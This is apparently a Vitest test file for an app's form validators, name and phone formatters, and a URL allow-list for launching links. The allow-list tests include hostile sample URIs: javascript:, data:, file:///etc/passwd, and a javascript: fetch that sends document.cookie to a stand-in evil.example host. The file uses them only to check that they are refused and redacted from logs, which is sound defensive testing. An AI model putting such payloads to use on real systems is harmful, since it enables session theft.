/*
 * Pins down the form rules and launchers of `AppUtils` with tables of inputs and results, many of
 * them at the edge of a rule. The validators and filters are called directly; the error texts,
 * border colours and button state built on them are then checked for which rule or cloud code
 * wins. The launcher cases use a fake platform that records what it opens, so a refused link shows
 * as an absence from that list.
 */
import { beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { AppLightColors } from '../../config/app_colors';
import type { UrlLauncherPort } from '../../core/platform/url_launcher_port';
import { AppUtils } from './app_utils';
import { initTestLocalization } from './localization_test_support';
import { UrlAllowList } from './url_allow_list';
import { LogUtil } from '../../domain/log_util';

const colors = new AppLightColors();
const RED = colors.primaryRed.argb;
const GREY = colors.lightGrey.argb;

// Error texts are compared as finished English sentences, so the translations have to be there
// before the first case.
beforeAll(() => initTestLocalization());

describe('validation patterns', () => {
  it.each([
    ['user@example.com', true],
    ['reach me at user@example.com today', true],
    ['user@example.c', false],
    ['user@@example', false],
    ['', false],
    ['A@B.COM', true],
    ['a.b-c_d%e+f@sub.example-x.org', true],
    ['a@b.c1', false],
    ['a b@c.de', true],
    ['@b.de', false],
  ])('validEmail(%j) = %s', (text, ok) => expect(AppUtils.validEmail(text)).toBe(ok));

  // Eight characters of any kind make the length, but the lower case, upper case and digit must be
  // ASCII. An "é" therefore counts towards the eight, while "É" is no capital and an Arabic digit
  // is no digit.
  it.each([
    ['Abcdef1', false],
    ['Abcdefgh', false],
    ['abcdefg1', false],
    ['ABCDEFG1', false],
    ['Abcdefg1', true],
    ['Abcdéfg1', true],
    ['ÉBCDEFG1', false],
    ['abcdefgÉ1', false],
    ['Abcdefg١', false],
  ])('validatePassword(%j) = %s', (text, ok) => expect(AppUtils.validatePassword(text)).toBe(ok));

  // One digit from 1 to 9 and then 6 to 12 more give 7 to 13 digits. "911" is too short for that
  // and passes only through the flag.
  it.each([
    ['911', false, false],
    ['911', true, true],
    ['0123456', false, false],
    ['1234567', false, true],
    ['1234567890123', false, true],
    ['12345678901234', false, false],
    ['12345a7', false, false],
  ])('validPhoneNumber(%j, allow911 %s) = %s', (n, allow, ok) =>
    expect(AppUtils.validPhoneNumber(n, allow)).toBe(ok),
  );

  // The country picks the rule: Jamaica takes anything, even an empty code; Canada takes any run
  // of blanks and hyphens in the middle; every other name, known or not, needs five digits,
  // optionally one separator and four more. One separator means that two blanks fail.
  it.each([
    ['', 'Jamaica', true],
    ['anything', 'Jamaïque', true],
    ['K1A0B1', 'Canada', true],
    ['K1A 0B1', 'Canada', true],
    ['K1A-0B1', 'Canada', true],
    ['K1A  -0B1', 'Canada', true],
    ['12345', 'Canada', false],
    ['12345', 'United States of America', true],
    ['12345-6789', 'États-Unis', true],
    ['12345 6789', 'United States', true],
    ['12345  6789', 'United States', false],
    ['1234', 'Mars', false],
    ['12345', 'Mars', true],
    ['k1a0b1', 'Canada', true],
    ['K1A0B1 ', 'Canada', false],
    ['K1A_0B1', 'Canada', false],
    ['12345\t6789', 'United States', true],
    ['12345-678', 'United States', false],
    ['１２３４５', 'United States', false],
  ])('validateZipCode(%j, %j) = %s', (zip, country, ok) =>
    expect(AppUtils.validateZipCode(zip, country)).toBe(ok),
  );

  const specials = Array.from('!@#$%^&*(),.?":;~`{}|<>');
  it('checkSpecialCharacters knows exactly the 23 special characters', () => {
    // Filtering for the characters that break the rule makes a failure list them by name, where a
    // plain true or false would not.
    expect(specials.filter((ch) => !AppUtils.checkSpecialCharacters(`a${ch}b`))).toEqual([]);
    const others = Array.from("-_'/\\[]+=éÉ’ 09azAZ");
    expect(others.filter((ch) => AppUtils.checkSpecialCharacters(ch))).toEqual([]);
  });
  // These three get past the typing filter, yet `isValidName` refuses them, so a name can hold
  // them on screen and still be reported as wrong.
  it('denyNameFormatter removes the special characters but the semicolon, tilde and back-quote', () =>
    expect(AppUtils.denyNameFormatter(specials.join(''), '')).toBe(';~`'));

  it.each([
    ['', true],
    ['Ann Lee', true],
    [' Ann', false],
    ['Ann ', false],
    ['Ann;', false],
    ['Ann~', false],
  ])('isValidName(%j) = %s', (name, ok) => expect(AppUtils.isValidName(name)).toBe(ok));

  // An empty text splits into one empty piece and so counts as blank at both ends. That is why the
  // name checks test for length zero first; otherwise an untouched field would show an error.
  it('checks leading and trailing blanks by split pieces', () => {
    expect(AppUtils.checkLeadingWhiteSpace('')).toBe(true);
    expect(AppUtils.checkTrailingWhiteSpace('')).toBe(true);
    expect(AppUtils.checkLeadingWhiteSpace('a b')).toBe(false);
    expect(AppUtils.checkTrailingWhiteSpace('a b ')).toBe(true);
  });
});

describe('error texts and border colours', () => {
  it('names: first rule wins, capitalised, nothing for empty', () => {
    expect(AppUtils.getNameErrorText('')).toBeUndefined();
    // This name breaks two rules, a special character and a leading blank; special characters are
    // checked first, so only that text appears.
    expect(AppUtils.getNameErrorText(' Ann!')).toBe('Name must not contain special characters');
    expect(AppUtils.getNameErrorText(' Ann')).toBe('Name must begin with a letter or a digit');
    expect(AppUtils.getNameErrorText('Ann ')).toBe('Name must end with a letter or a digit');
    expect(AppUtils.getNameBorderColor('Ann ', colors).argb).toBe(RED);
    expect(AppUtils.getNameBorderColor('', colors).argb).toBe(GREY);
  });

  // A code of `invalid_email` gives its text even for an empty address, whereas the pattern is
  // only applied once something is typed.
  it.each([
    ['', 'invalid_email', 'Please enter a valid email address.'],
    ['bad', undefined, 'Please enter a valid email address.'],
    ['a@b.co', 'email_already_used', 'This email address is already in use.'],
    ['a@b.co', 'user_not_found', 'We could not find an account with this email address.'],
    ['a@b.co', 'other', undefined],
  ])('getEmailErrorText(%j, %j)', (address, code, text) =>
    expect(AppUtils.getEmailErrorText(address, code)).toBe(text),
  );

  it('passwords and phones', () => {
    expect(AppUtils.getPasswordErrorText('invalid_password')).toBe('The password you entered is incorrect.');
    expect(AppUtils.getPasswordErrorText('other')).toBeUndefined();
    expect(AppUtils.getInvalidPasswordErrorText('short')).toMatch(/at least 8/);
    // A cloud code takes the place of the password rules: the same short password now shows the
    // text of the code.
    expect(AppUtils.getInvalidPasswordErrorText('short', 'no_user')).toBe(
      'No account exists for this email address.',
    );
    expect(AppUtils.getEmailPasswordErrorText('invalid_password')).toBe('Invalid password.');
    expect(AppUtils.getPhoneErrorText('911')).toBe('Please enter a valid phone number.');
    expect(AppUtils.getPhoneErrorText('911', undefined, true)).toBeUndefined();
    expect(AppUtils.getPhoneErrorText('', 'bad_phone')).toMatch(/cannot be used/);
    // The border check has no flag for 911 and accepts it outright, unlike the error text above,
    // which needs the flag.
    expect(AppUtils.getPhoneNumberBorderColor('911', colors).argb).toBe(GREY);
    expect(AppUtils.getPhoneNumberBorderColor('0911', colors).argb).toBe(RED);
    expect(AppUtils.getPasswordBorderColor(colors, 'no_user').argb).toBe(RED);
    expect(AppUtils.getCreatePasswordBorderColor(colors, 'weak').argb).toBe(RED);
  });

  // The button needs three things at once: no error text, a number that is not empty, and one that
  // differs from the current number. The last row fails on the empty-current case only because of
  // its cloud code.
  it.each([
    ['5145550100', '5145550199', undefined, false, true],
    ['5145550100', '5145550100', undefined, false, false],
    ['911', '5145550100', undefined, true, true],
    ['911', '5145550100', undefined, false, false],
    ['', '5145550100', undefined, false, false],
    ['5145550100', '', 'bad_phone', false, false],
  ])('enableContinueButton(%j, %j, %j, %s) = %s', (next, current, code, allow, ok) =>
    expect(AppUtils.enableContinueButton(next, current, code, allow)).toBe(ok),
  );
});

describe('a cloud error code after an edit of a field', () => {
  // A code is dropped only if the edited field owns it. `no_user` belongs to the password and
  // `user_not_found` to the email, and a code that no field lists survives the edit.
  it.each([
    ['invalid_password', 'password', undefined],
    ['no_user', 'password', undefined],
    ['invalid_password', 'email', 'invalid_password'],
    ['user_not_found', 'email', undefined],
    ['user_not_found', 'password', 'user_not_found'],
    ['email_too_long', 'email', undefined],
    ['name_too_long', 'name', undefined],
    ['bad_phone', 'phone', undefined],
    ['bad_phone', 'name', 'bad_phone'],
    ['something_else', 'password', 'something_else'],
    [undefined, 'email', undefined],
  ] as const)('%s after an edit of the %s: %s', (code, field, after) =>
    expect(AppUtils.errorCodeAfterEdit(code, field)).toBe(after),
  );
});

describe('input formatters', () => {
  it.each([
    [AppUtils.denyNameFormatter, 'a;b~c!d@e', 'a;b~cde'],
    [AppUtils.propertyNameFormatter, 'Chalet #2 (lac)', 'Chalet 2 lac'],
    [AppUtils.phoneFormatter, '+1 (514) 555-0100', '15145550100'],
  ])('%#: %j -> %j', (formatter, input, output) => expect(formatter(input, '')).toBe(output));

  // What a person or a place is called in any language survives; markup, emoji and symbols do not.
  const names = (text: string) => AppUtils.denyNameFormatter(AppUtils.nameFormatter(text, ''), '');
  // Filtering goes by code point, so an emoji is dropped whole and not cut in half. The blanks
  // around a dropped symbol stay, which leaves two in "I  Laval". A combining accent is kept as
  // typed, but the variation selector and the enclosing keycap mark go, leaving a bare "1". A tab
  // is not among the allowed blanks.
  it.each([
    ['Montréal-Nord', 'Montréal-Nord'],
    ['Québec', 'Québec'],
    ['Zoë', 'Zoë'],
    ['Zoe\u0308 (decomposed)', 'Zoe\u0308 decomposed'],
    ['Ann-Marie O’Neil 2', 'Ann-Marie O’Neil 2'],
    ["D'Arcy Saint-Jérôme", "D'Arcy Saint-Jérôme"],
    ['Łódź Ærø Ñuñoa', 'Łódź Ærø Ñuñoa'],
    ['Ёлка Αθήνα 東京 दिल्ली', 'Ёлка Αθήνα 東京 दिल्ली'],
    ['<b>Ann</b>', 'bAnnb'],
    ['Ann 😀🏽👍🏽', 'Ann '],
    ['I ❤️ Laval', 'I  Laval'],
    ['Keycap 1️⃣', 'Keycap 1'],
    ['Ann™ © € ∑ ★ § °', 'Ann      '],
    ['tab\there', 'tabhere'],
  ])('a name %j keeps %j', (typed, kept) => expect(names(typed)).toBe(kept));

  // Home names allow neither hyphen nor apostrophe, so "Zoë’s" closes up to "Zoës".
  it.each([
    ['Chalet Québec 2', 'Chalet Québec 2'],
    ['Zoë’s <cottage> 😀', 'Zoës cottage '],
  ])('a home name %j keeps %j', (typed, kept) =>
    expect(AppUtils.propertyNameFormatter(typed, '')).toBe(kept),
  );
});

describe('names', () => {
  // The last piece is the last name and all before it the first name, but the initials come from
  // the first two pieces: three words give "AM", not "AL". A leading blank makes an empty first
  // piece, which adds no initial.
  it.each([
    ['ann marie lee', 'ann marie', 'lee', 'AM'],
    ['Ann', 'Ann', '', 'A'],
    [' ann lee', ' ann', 'lee', 'A'],
    ['', '', '', ''],
  ])('%j: first %j, last %j, initials %j', (full, first, last, initials) => {
    expect(AppUtils.getFirstName(full)).toBe(first);
    expect(AppUtils.getLastName(full)).toBe(last);
    expect(AppUtils.getShortNamedString(full)).toBe(initials);
  });

  // Only ten digits are grouped, 3-3-4 after +1 and 5-5 after +91; 7 or 11 digits stay as they
  // are. Without a country the dial code is empty but its separating blank remains.
  it.each([
    ['CA', '5145550100', '+1 514-555-0100'],
    ['us', '4165550199', '+1 416-555-0199'],
    ['JM', '8765550123', '+1 876-555-0123'],
    ['IN', '9876543210', '+91 98765 43210'],
    ['CA', '5550100', '+1 5550100'],
    ['CA', '15145550100', '+1 15145550100'],
    [undefined, '5145550100', ' 5145550100'],
    ['CA', '', '+1 '],
  ])('a number of %s, %j, reads %j', (country, phone, shown) =>
    expect(AppUtils.formatPhoneNumber(country, phone)).toBe(shown),
  );

  it('dial codes and trimmed names', () => {
    expect(AppUtils.getDialCode('in')).toBe('+91');
    expect(AppUtils.getDialCode('CA')).toBe('+1');
    expect(AppUtils.getDialCode(undefined)).toBe('');
    expect(AppUtils.getName('  ')).toBe('');
    expect(AppUtils.getName(null)).toBe('');
  });
});

describe('launchers and the URL allow-list', () => {
  let launched: string[];
  let launcher: UrlLauncherPort;
  beforeEach(() => {
    launched = [];
    launcher = {
      // Refusing mail links here gives a URI that passes the allow-list and is still turned down
      // by the platform.
      canLaunch: async (uri) => !uri.startsWith('mailto:'),
      launch: async (uri) => {
        launched.push(uri);
        return true;
      },
    };
  });

  it.each([
    ['https://example.com/help', true],
    ['http://example.com', true],
    ['tel:+15145550100', true],
    ['mailto:help@example.com', true],
    ['alexa://skill/link', true],
    ['javascript:alert(1)', false],
    ['JavaScript:alert(1)', false],
    ['data:text/html,<script>1</script>', false],
    ['file:///etc/passwd', false],
    ['intent://scan#Intent;end', false],
    ['//example.com', false],
    ['https://exa\nmple.com', false],
  ])('allow-list %j -> %s', (uri, ok) => expect(UrlAllowList.isAllowed(uri)).toBe(ok));

  it('opens only allowed URIs the platform can open', async () => {
    expect(await AppUtils.launchUri(launcher, 'javascript:alert(1)')).toBe(false);
    expect(await AppUtils.launchUri(launcher, 'mailto:help@example.com')).toBe(false);
    expect(await AppUtils.launchUri(launcher, 'https://example.com')).toBe(true);
    expect(launched).toEqual(['https://example.com']);
  });

  it('logs a refused or failed link by its scheme and host only', async () => {
    const lines: string[] = [];
    LogUtil.setSink((_tag, data) => lines.push(String(data)));
    // The script text, the path after the host and the query with its code must all be missing
    // from the log lines.
    await AppUtils.launchUri(launcher, 'javascript:fetch("https://evil.example/?c="+document.cookie)');
    await AppUtils.launchUri(launcher, 'intent://scan/secret-code#Intent;end');
    // A launcher that throws must not reject the caller: `launchUri` catches the error, logs its
    // message and answers false.
    const failing: UrlLauncherPort = {
      canLaunch: async () => true,
      launch: async () => {
        throw new Error('no app');
      },
    };
    await AppUtils.launchUri(failing, 'https://link.example.com/verify?code=123456');
    // The sink is shared by all users of `LogUtil`, so it is removed before the comparison; a
    // failing `expect` would otherwise leave it in place for later tests.
    LogUtil.setSink(undefined);
    expect(lines).toEqual([
      'unable to launch javascript:, error: scheme not allowed',
      'unable to launch intent://scan, error: scheme not allowed',
      'unable to launch https://link.example.com, error: no app',
    ]);
  });

  it('callNumber adds one "+" only and keeps the number in the path; launchApp falls back to the store link', async () => {
    await AppUtils.callNumber(launcher, '+15145550100');
    await AppUtils.callNumber(launcher, '15145550100');
    // `encodeURI` turns the blanks into %20 but leaves "?" and "#", which the extra replacement
    // makes %3F and %23; "=" stays.
    await AppUtils.callNumber(launcher, '1 514 555?x=1#2');
    await AppUtils.launchApp(launcher, 'javascript:void(0)', 'https://store.example.com/app');
    // `launchApp` does not await its fallback, so one more microtask turn is given for that launch
    // to be recorded.
    await Promise.resolve();
    expect(launched).toEqual([
      'tel:+15145550100',
      'tel:+15145550100',
      'tel:+1%20514%20555%3Fx=1%232',
      'https://store.example.com/app',
    ]);
  });
});
